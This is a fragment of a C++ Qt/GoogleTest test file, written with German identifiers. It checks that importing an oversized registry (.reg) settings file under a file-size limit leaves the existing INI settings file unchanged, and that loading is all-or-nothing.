    const QString datei = ziel_.path() + "/zwei.reg";
    QFile f(datei);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(
        QStringLiteral("Windows Registry Editor Version 5.00\r\n\r\n[%1\\Deduziz]\r\n\"Font\"=\"Times\"\r\n"
                       "\"IGTEXT\"=\"%2\"\r\n")
            .arg(RegistrySchluesselZavevoz, QString(4000, u'n'))
            .toUtf8());
    f.close();
    QFile ini(einstellungen::dateipfad(AnwendungZavevoz));
    ASSERT_TRUE(ini.open(QIODevice::ReadOnly));
    const QByteArray vorher = ini.readAll();
    ini.close();
    fenster()->show();
    dlg().erwarteDateiOeffnen(datei);
    dlg().erwarteMeldung(dialoge::Antwort::Ja, "übernehmen?");
    dlg().erwarteMeldung(dialoge::Antwort::OK, "wurden nicht übernommen; die bisherigen gelten unverändert");
    {
        const Dateigroessengrenze grenze(vorher.size() + 200);
        control<QPushButton>("Command2")->click();
    }
    ASSERT_TRUE(ini.open(QIODevice::ReadOnly));
    EXPECT_EQ(ini.readAll(), vorher) << "the settings file byte for byte";
    EXPECT_EQ(gespeichert("Font"), "Arial");
}

TEST_F(EinstellungsexportTest, LadenIstGanzOderGarNicht) {
    const Kindlauf k =
        FuehreKindtestAus(QStringLiteral("EinstellungsexportTest.DISABLED_LadenUnterDerGrenze"), {});
    EXPECT_EQ(k.code, 0) << k.ausgabe.toStdString();
}
